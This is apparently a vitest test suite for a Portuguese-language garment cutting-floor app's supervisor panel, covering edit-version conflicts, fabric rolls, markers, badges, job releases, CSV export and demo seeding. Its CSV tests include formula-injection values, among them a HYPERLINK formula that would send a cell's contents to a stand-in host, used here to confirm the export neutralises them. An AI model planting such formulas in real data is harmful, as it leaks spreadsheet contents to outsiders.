import { spawnSync } from 'node:child_process';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { loadFactory } from '../factory';
import { withDemoChoice } from '../main';
import { openStore } from '../store';
import { freshPostgres, opId, postgresAdmin, testServer, type TestServer } from '../test/helper';
import { PANEL, PanelBrowser } from '../test/panel_browser';
import { serverProcess } from '../test/server_process';
import { csv } from './csv';
import { DEMO_SUPERVISOR, seedDemoSupervisor } from './demo';

const APP = '/corte/api/mobile';

let s: TestServer;
let base: string;
beforeAll(async () => {
  s = await testServer();
  await seedDemoSupervisor(s.store, s.settings.demoPassword);
  await s.app.listen({ host: '127.0.0.1', port: 0 });
  const addr = s.app.server.address();
  base = `http://127.0.0.1:${typeof addr === 'object' && addr ? addr.port : 0}`;
});
afterAll(async () => {
  await s.close();
});

async function signedIn(login?: string, password?: string): Promise<PanelBrowser> {
  const b = new PanelBrowser(base, s.settings.demoPassword);
  const res = await b.signIn(login, password);
  expect(res.status, JSON.stringify(res.body)).toBe(200);
  return b;
}

let made = 0;
/** The demo supervisor, and a second one of her own name, each signed in in a browser of their own. */
async function twoSupervisors(): Promise<[PanelBrowser, PanelBrowser, string]> {
  const a = await signedIn();
  made += 1;
  const login = `joana${made}`;
  const name = `Joana Martins ${made}`;
  const added = await a.call('POST', `${PANEL}/supervisors`, {
    login,
    name,
    password: 'senha-da-joana',
  });
  expect(added.status).toBe(201);
  return [a, await signedIn(login, 'senha-da-joana'), name];
}

const MARKER = (number: string, client = '39') => `{
  "number": "${number}",
  "client_code": "${client}",
  "name": "Regata",
  "width": 1.5,
  "length": 3.25,
  "items": [{ "reference": "RG-01", "sizes": { "P": 2 } }]
}`;

interface Edit {
  /** what B opens and saves first; A then saves from the version both opened */
  open(b: PanelBrowser): Promise<{ version: number; key: string }>;
  save(
    b: PanelBrowser,
    key: string,
    version: number,
    mine: boolean,
  ): Promise<{ status: number; body: any }>; // eslint-disable-line @typescript-eslint/no-explicit-any -- loose JSON
  /** B's change, as the row reads after A's refused save */
  kept(row: any): void; // eslint-disable-line @typescript-eslint/no-explicit-any -- loose JSON
}

let n = 0;
const next = () => ++n;

const EDITS: [string, string, Edit][] = [
  [
    'a person',
    'este colaborador',
    {
      async open(b) {
        const res = await b.call('POST', `${PANEL}/people`, {
          name: 'Juliana Ribeiro Lima',
          company: 'Serra Azul',
          stages: ['enfesto'],
        });
        return { version: res.body.person.version, key: String(res.body.person.id) };
      },
      save: (b, id, version, mine) =>
        b.call(
          'POST',
          `${PANEL}/people/${id}`,
          mine
            ? {
                name: 'Juliana R. Lima',
                company: 'Serra Azul',
                stages: ['enfesto', 'corte'],
                version,
              }
            : {
                name: 'Juliana Ribeiro Lima',
                company: 'Outra Empresa',
                stages: ['enfesto'],
                version,
              },
        ),
      kept(row) {
        expect(row).toMatchObject({
          name: 'Juliana R. Lima',
          company: 'Serra Azul',
          stages: ['enfesto', 'corte'],
        });
      },
    },
  ],
  [
    'a person deactivated',
    'este colaborador',
    {
      async open(b) {
        const res = await b.call('POST', `${PANEL}/people`, {
          name: `Pessoa ${next()}`,
          company: 'X',
          stages: ['corte'],
        });
        return { version: res.body.person.version, key: String(res.body.person.id) };
      },
      save: (b, id, version, mine) =>
        mine
          ? b.call('POST', `${PANEL}/people/${id}`, {
              name: 'Nome Novo',
              company: 'X',
              stages: ['corte'],
              version,
            })
          : b.call('POST', `${PANEL}/people/${id}/active`, { active: false, version }),
      kept(row) {
        expect(row).toMatchObject({ name: 'Nome Novo', active: true });
      },
    },
  ],
  [
    'a client',
    'este cliente',
    {
      async open(b) {
        const code = `C${next()}`;
        const res = await b.call('POST', `${PANEL}/clients`, {
          code,
          name: 'Cliente Novo',
          fabric_stock_enabled: false,
        });
        expect(res.status).toBe(201);
        return { version: res.body.client.version, key: code };
      },
      save: (b, code, version, mine) =>
        b.call('POST', `${PANEL}/clients/${code}`, {
          name: mine ? 'Cliente Renomeado' : 'Cliente Novo',
          fabric_stock_enabled: !mine,
          version,
        }),
      kept(row) {
        expect(row).toMatchObject({ name: 'Cliente Renomeado', fabric_stock_enabled: false });
      },
    },
  ],
  [
    'a marker',
    'o encaixe da O.S.',
    {
      async open(b) {
        const number = `39-8${next()}`;
        const res = await b.call('POST', `${PANEL}/clients/39/markers`, { file: MARKER(number) });
        expect(res.status).toBe(200);
        return { version: 1, key: number };
      },
      save: (b, number, version, mine) =>
        b.call('POST', `${PANEL}/clients/39/markers/${number}/${mine ? 'unpublish' : 'publish'}`, {
          version,
        }),
      kept(row) {
        expect(row).toMatchObject({ published: false });
      },
    },
  ],
  [
    'a roll',
    'o rolo',
    {
      async open(b) {
        const code = `RL39-V${next()}`;
        await b.call('POST', `${PANEL}/clients/39/rolls`, { text: code, color: 'Preto' });
        return { version: 1, key: code };
      },
      save: (b, code, version, mine) =>
        b.call('POST', `${PANEL}/clients/39/rolls/${code}`, {
          color: mine ? 'Azul Marinho' : 'Preto',
          meters: mine ? '48,5' : '50',
          version,
        }),
      kept(row) {
        expect(row).toMatchObject({ color: 'Azul Marinho', meters: 48.5 });
      },
    },
  ],
];

describe('edits carry their version', () => {
  it.each(EDITS)(
    'refuses a save of %s over a newer version, naming who saved it',
    async (_name, what, edit) => {
      const [a, b, bName] = await twoSupervisors();
      const { version, key } = await edit.open(a);
      // both opened the same version; B saves first
      const first = await edit.save(b, key, version, true);
      expect(first.status, JSON.stringify(first.body)).toBe(200);
      const late = await edit.save(a, key, version, false);
      expect(late.status).toBe(409);
      expect(late.body.message).toContain(`${bName} mudou ${what}`);
      expect(late.body.changed_by).toBe(bName);
      edit.kept(late.body.current);
      // from the version it was shown, A's save goes through
      const again = await edit.save(a, key, late.body.current.version, false);
      expect(again.status).toBe(200);
    },
  );

  it('names the import when the import changed the row', async () => {
    const a = await signedIn();
    const list = (await a.call('GET', `${PANEL}/clients`)).body.clients;
    const c39 = list.find((c: { code: string }) => c.code === '39');
    await loadFactory(s.store, {
      users: [],
      clients: [{ code: '39', name: c39.name, fabric_stock_enabled: c39.fabric_stock_enabled }],
      markers: [],
      rolls: [],
    });
    const res = await a.call('POST', `${PANEL}/clients/39`, {
      name: 'X',
      fabric_stock_enabled: true,
      version: c39.version,
    });
    expect(res.status).toBe(409);
    expect(res.body.message).toMatch(/^A importação da fábrica mudou este cliente/);
  });
});

describe('clients', () => {
  it('adds a client, refuses a taken code and bad fields, and switches its digital stock', async () => {
    const a = await signedIn();
    const made = await a.call('POST', `${PANEL}/clients`, {
      code: '41',
      name: ' Malharia Sul ',
      fabric_stock_enabled: false,
    });
    expect(made.body.client).toMatchObject({ code: '41', name: 'Malharia Sul', version: 1 });
    const taken = await a.call('POST', `${PANEL}/clients`, {
      code: '41',
      name: 'Outra',
      fabric_stock_enabled: false,
    });
    expect(taken.status).toBe(409);
    const bad = await a.call('POST', `${PANEL}/clients`, {
      code: '4 1',
      name: '',
      fabric_stock_enabled: false,
    });
    expect(Object.keys(bad.body.errors).sort()).toEqual(['code', 'name']);
    const on = await a.call('POST', `${PANEL}/clients/41`, {
      name: 'Malharia Sul',
      fabric_stock_enabled: true,
      version: 1,
    });
    expect(on.body.client).toMatchObject({ fabric_stock_enabled: true, version: 2 });
    expect(
      (
        await a.call('POST', `${PANEL}/clients/99`, {
          name: 'X',
          fabric_stock_enabled: true,
          version: 1,
        })
      ).status,
    ).toBe(404);
  });
});

describe('rolls', () => {
  it('pages a client’s stock, searched by code or colour (wildcards taken as typed) and filtered', async () => {
    const a = await signedIn();
    await a.call('POST', `${PANEL}/clients/40/rolls`, {
      text: 'RL40-P%1;Rosa Chá\nRL40-PX1;Rosa Chá\nRL40-P_2;Cinza',
    });
    const page = async (query: string) =>
      (await a.call('GET', `${PANEL}/clients/40/rolls?${query}`)).body;
    const codes = async (query: string) =>
      (await page(query)).rolls.map((r: { code: string }) => r.code);
    expect(await codes('q=p%25')).toEqual(['RL40-P%1']);
    expect(await codes('q=p_')).toEqual(['RL40-P_2']);
    expect(await codes('q=ROSA%20CH&sort=code')).toEqual(['RL40-P%1', 'RL40-PX1']);
    await a.call('POST', `${PANEL}/clients/40/rolls/RL40-PX1/defect`, {
      reason: 'mancha',
      version: 1,
    });
    const defects = await page('filter=defect');
    expect(defects.rolls.map((r: { code: string }) => r.code)).toEqual(['RL40-PX1']);
    expect(defects.counts.defect).toBe(1);
    const { free, used, all } = defects.counts as { free: number; used: number; all: number };
    expect(free + used + 1).toBe(all);
    expect((await a.call('GET', `${PANEL}/clients/40/rolls?filter=quebrado`)).status).toBe(422);
  });

  it('corrects, sets aside (refused by the phone) and removes a free roll, never a used one', async () => {
    const a = await signedIn();
    await a.call('POST', `${PANEL}/clients/39/rolls`, {
      text: 'RL39-DF01\nRL39-DF02',
      color: 'Azul Marinho',
    });
    const bad = await a.call('POST', `${PANEL}/clients/39/rolls/RL39-DF01`, {
      color: '',
      meters: '4x',
      version: 1,
    });
    expect(Object.keys(bad.body.errors).sort()).toEqual(['color', 'meters']);
    expect(bad.body.errors.meters).toEqual(['Use um número como 45,5, ou deixe vazio.']);

    // a new order of client 39 with a spreader's phone
    await a.call('POST', `${PANEL}/clients/39/markers`, { file: MARKER('39-870') });
    const phone = await s.auth('1001');
    const start = await fetch(`${base}${APP}/jobs`, {
      method: 'POST',
      headers: { ...phone, 'content-type': 'application/json' },
      body: JSON.stringify({
        number: '39-870',
        client_code: '39',
        margin: 1,
        operation_id: opId(),
      }),
    });
    expect(start.status).toBe(201);
    const { job } = (await start.json()) as { job: { id: string } };
    const check = (code: string) =>
      fetch(`${base}${APP}/jobs/${job.id}/roll`, {
        method: 'POST',
        headers: { ...phone, 'content-type': 'application/json' },
        body: JSON.stringify({ code, color: 'Azul Marinho' }),
      });
    expect((await check('RL39-DF01')).status).toBe(200);

    const aside = await a.call('POST', `${PANEL}/clients/39/rolls/RL39-DF01/defect`, {
      reason: ' furo no tecido ',
      version: 1,
    });
    expect(aside.body.roll).toMatchObject({ defect: 'furo no tecido', version: 2 });
    const refused = await check('RL39-DF01');
    expect(refused.status).toBe(409);
    expect(((await refused.json()) as { message: string }).message).toBe(
      'O rolo RL39-DF01 foi separado com defeito (furo no tecido). Use outro rolo.',
    );
    const back = await a.call('POST', `${PANEL}/clients/39/rolls/RL39-DF01/defect`, {
      reason: null,
      version: 2,
    });
    expect(back.body.roll.defect).toBeNull();
    expect((await check('RL39-DF01')).status).toBe(200);

    const fixed = await a.call('POST', `${PANEL}/clients/39/rolls/RL39-DF02`, {
      color: 'Verde',
      meters: '45,5',
      version: 1,
    });
    expect(fixed.body.roll).toMatchObject({ color: 'Verde', meters: 45.5 });
    expect(
      (await a.call('POST', `${PANEL}/clients/39/rolls/RL39-DF02/remove`, { version: 2 })).body,
    ).toEqual({ removed: 'RL39-DF02' });
    expect(
      (await a.call('POST', `${PANEL}/clients/39/rolls/RL39-DF02/remove`, { version: 2 })).status,
    ).toBe(404);

    // a roll an order used stays as it was
    const used = (await a.call('GET', `${PANEL}/clients/39/rolls?filter=used`)).body.rolls[0];
    for (const [path, body] of [
      ['remove', { version: used.version }],
      ['defect', { reason: 'rasgado', version: used.version }],
      ['', { color: 'Verde', meters: '', version: used.version }],
    ] as const) {
      const res = await a.call(
        'POST',
        `${PANEL}/clients/39/rolls/${used.code}${path ? `/${path}` : ''}`,
        body,
      );
      expect(res.status).toBe(409);
      expect(res.body.message).toMatch(/^Este rolo já foi usado numa O\.S\./);
    }
  });
});

describe('markers', () => {
  it('previews a file as the app would draw it, storing nothing', async () => {
    const a = await signedIn();
    const res = await a.call('POST', `${PANEL}/clients/39/markers`, {
      file: `[${MARKER('39-880')},\n${MARKER('39-081')}]`,
      check: true,
    });
    expect(res.status, JSON.stringify(res.body)).toBe(200);
    expect(res.body.preview).toEqual([
      {
        number: '39-880',
        replaces: false,
        project: expect.objectContaining({ width: 1.5, length: 3.25, per_layer: 2 }),
      },
      expect.objectContaining({ number: '39-081', replaces: true }),
    ]);
    expect(res.body.published).toBeUndefined();
    const list = (await a.call('GET', `${PANEL}/clients/39/markers`)).body.markers;
    expect(list.map((m: { number: string }) => m.number)).not.toContain('39-880');
  });

  it('refuses to unpublish a marker whose order has started', async () => {
    const a = await signedIn();
    const list = (await a.call('GET', `${PANEL}/clients/39/markers`)).body.markers;
    const started = list.find(
      (m: { job_status: string | null; published: boolean }) =>
        m.job_status !== null && m.published,
    );
    const res = await a.call('POST', `${PANEL}/clients/39/markers/${started.number}/unpublish`, {
      version: started.version,
    });
    expect(res.status).toBe(409);
    expect(res.body.message).toContain('já foi iniciada');
  });
});

describe('badges', () => {
  it('prints the badges of several people on one sheet', async () => {
    const a = await signedIn();
    const res = await a.call('GET', `${PANEL}/people/badges?ids=1,2,2,3`);
    expect(res.status, JSON.stringify(res.body)).toBe(200);
    const url = new URL(res.body.print_url);
    const page = await (await fetch(`${base}${url.pathname}${url.search}`)).text();
    expect(page).toContain('Crachás (3)');
    for (const name of ['Ana Paula Ferreira', 'Carlos Eduardo Souza', 'Juliana Ribeiro Lima'])
      expect(page).toContain(`aria-label="Crachá de ${name}"`);
    // the signature covers the whole list
    const other = url.pathname.replace('1-2-3', '1-2-4');
    expect((await fetch(`${base}${other}${url.search}`)).status).toBe(403);
    expect((await a.call('GET', `${PANEL}/people/badges?ids=1,x`)).status).toBe(422);
    const many = Array.from({ length: 31 }, (_, i) => i + 1).join(',');
    expect((await a.call('GET', `${PANEL}/people/badges?ids=${many}`)).body.errors.ids).toEqual([
      'Imprima até 30 crachás por folha.',
    ]);
  });
});

describe('the floor', () => {
  it('releases an order held by someone who left, in its history, for another worker to take', async () => {
    const a = await signedIn();
    const floor = (await a.call('GET', `${PANEL}/floor`)).body;
    const byNumber = (n: string) => floor.jobs.find((j: { number: string }) => j.number === n);
    const cut = byNumber('39-092');
    const opened = (await a.call('GET', `${PANEL}/jobs/${cut.id}`)).body.job;
    const stale = await a.call('POST', `${PANEL}/jobs/${cut.id}/release`, {
      revision: opened.revision - 1,
    });
    expect(stale.status).toBe(409);
    const freed = await a.call('POST', `${PANEL}/jobs/${cut.id}/release`, {
      revision: opened.revision,
    });
    expect(freed.status, JSON.stringify(freed.body)).toBe(200);
    expect(freed.body.job).toMatchObject({ status: 'aguardando_corte' });
    const history = (await a.call('GET', `${PANEL}/jobs/${cut.id}`)).body.history;
    expect(history.at(-1)).toMatchObject({
      action: `Liberada no painel por ${DEMO_SUPERVISOR.name}`,
      user_name: 'Carlos Eduardo Souza',
    });
    // now in the queue: another cutter starts it from the phone
    const phone = await s.auth('9001');
    const start = await fetch(`${base}${APP}/jobs/${cut.id}/start-cut`, {
      method: 'POST',
      headers: { ...phone, 'content-type': 'application/json' },
      body: JSON.stringify({
        revision: freed.body.job.revision,
        checks: { width: true, length: true, margin: true },
        operation_id: opId(),
      }),
    });
    expect(start.status).toBe(200);
    // nothing to free in a queue
    const queued = byNumber('39-091');
    const nothing = await a.call('POST', `${PANEL}/jobs/${queued.id}/release`, {
      revision: (await a.call('GET', `${PANEL}/jobs/${queued.id}`)).body.job.revision,
    });
    expect(nothing.status).toBe(409);
    // a spreading passes to the spreader named
    const spread = byNumber('39-090');
    const revision = (await a.call('GET', `${PANEL}/jobs/${spread.id}`)).body.job.revision;
    expect((await a.call('POST', `${PANEL}/jobs/${spread.id}/release`, { revision })).status).toBe(
      422,
    );
    expect(
      (await a.call('POST', `${PANEL}/jobs/${spread.id}/release`, { revision, to_user: 2 })).body
        .errors,
    ).toHaveProperty('to_user');
    const passed = await a.call('POST', `${PANEL}/jobs/${spread.id}/release`, {
      revision,
      to_user: 4,
    });
    expect(passed.status, JSON.stringify(passed.body)).toBe(200);
    const after = (await a.call('GET', `${PANEL}/floor`)).body.jobs.find(
      (j: { number: string }) => j.number === '39-090',
    );
    expect(after.holder_name).toBe('Marcos Antônio Oliveira');
  });
});

describe('CSV export', () => {
  it.each([
    ['=SOMA(A1:A9)', "'=SOMA(A1:A9)"],
    ['+5511999', "'+5511999"],
    ['-2+3', "'-2+3"],
    ['@SUM(1)', "'@SUM(1)"],
    ['\tTab', "'\tTab"],
    ['\rx', `"'\rx"`],
    ['Ana; Maria', '"Ana; Maria"'],
    ['Ana - Maria', 'Ana - Maria'],
  ])('keeps %j as text', (cell, field) => {
    expect(csv([[cell, -1.5]])).toBe(`\uFEFF${field};-1,5\r\n`);
  });

  it('carries a formula name through to the file as text', async () => {
    const a = await signedIn();
    const ana = (await a.call('GET', `${PANEL}/people`)).body.people.find(
      (p: { id: number }) => p.id === 1,
    );
    const formula = '=HYPERLINK("http://x.test/?d="&A3,"Ana")';
    const saved = await a.call('POST', `${PANEL}/people/1`, {
      name: formula,
      company: ana.company,
      stages: ana.stages,
      version: ana.version,
    });
    expect(saved.status).toBe(200);
    const today = (await a.call('GET', `${PANEL}/floor`)).body.day as string;
    const from = new Date(Date.parse(`${today}T00:00:00Z`) - 60 * 86_400_000)
      .toISOString()
      .slice(0, 10);
    const file = await a.call(
      'GET',
      `${PANEL}/production.csv?stage=enfesto&from=${from}&to=${today}&user=1`,
    );
    const rows = (file.body as string).slice(1).split('\r\n');
    expect(rows.length).toBeGreaterThan(2);
    expect(rows[1]).toMatch(/^"'=HYPERLINK\(""http:\/\/x\.test\/\?d=""&A3,""Ana""\)";Enfesto;/);
  });
});

describe('the demo', () => {
  it.each([
    [{}, [], '0'],
    [{}, ['--demo'], '1'],
    [{ ZELVO_DEMO: '1' }, [], '1'],
    [{ ZELVO_DEMO: '0' }, ['--demo'], '0'],
  ])('with %j and %j seeds as ZELVO_DEMO=%s', (env, argv, demo) => {
    expect(withDemoChoice(env, argv).ZELVO_DEMO).toBe(demo);
  });

  it('is never seeded into an installation made as the README says', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'zelvo-install-'));
    const pg = postgresAdmin ? await freshPostgres() : null;
    const env = {
      DATABASE_URL: pg?.url ?? `sqlite:${join(dir, 'zelvo.sqlite')}`,
      ZELVO_SECRET: 'install-secret-install-secret-0123',
      ZELVO_DIST: join(dir, 'dist'),
      ZELVO_DEMO: '',
    };
    try {
      // the first supervisor, on the command line
      const admin = spawnSync(
        process.execPath,
        ['--import', 'tsx', 'server/admin.ts', 'add-supervisor', 'chefe', '--name', 'Chefe Real'],
        { input: 'senha-do-chefe\n', env: { ...process.env, ...env }, encoding: 'utf8' },
      );
      expect(admin.status, admin.stderr).toBe(0);
      // then the server, as an installation starts it, and again as if ZELVO_DEMO=1 were set
      for (const demo of ['', '1']) {
        const server = await serverProcess({ ...env, ZELVO_DEMO: demo });
        try {
          expect(server.listening, server.log()).toBe(true);
          expect(server.log()).not.toContain('demonstração');
          const demoSignIn = await new PanelBrowser(server.url).signIn();
          expect(demoSignIn.status).toBe(401);
          expect(
            (await new PanelBrowser(server.url).signIn('chefe', 'senha-do-chefe')).status,
          ).toBe(200);
          const login = await fetch(`${server.url}${APP}/login`, {
            method: 'POST',
            headers: { 'content-type': 'application/json' },
            body: JSON.stringify({ code: '1001' }),
          });
          expect(login.status).toBe(401);
        } finally {
          await server.stop();
        }
      }
      const store = await openStore(
        pg
          ? { kind: 'postgres', url: pg.url }
          : { kind: 'sqlite', file: join(dir, 'zelvo.sqlite') },
        env.ZELVO_SECRET,
        { labels: () => '' },
      );
      try {
        expect(await store.db.selectFrom('users').select('id').execute()).toEqual([]);
        expect(await store.db.selectFrom('clients').select('code').execute()).toEqual([]);
      } finally {
        await store.close();
      }
    } finally {
      await pg?.drop();
      rmSync(dir, { recursive: true, force: true });
    }
  }, 60_000);

  it('still seeds a database that holds nothing, with its panel supervisor', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'zelvo-first-look-'));
    try {
      const server = await serverProcess({
        DATABASE_URL: `sqlite:${join(dir, 'zelvo.sqlite')}`,
        ZELVO_SECRET: 'first-look-secret-first-look-0123',
        ZELVO_DIST: join(dir, 'dist'),
        ZELVO_DEMO: '1',
      });
      try {
        expect(server.log()).toContain(`usuário "${DEMO_SUPERVISOR.login}"`);
        expect((await new PanelBrowser(server.url).signIn()).status).toBe(200);
      } finally {
        await server.stop();
      }
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  }, 60_000);
});
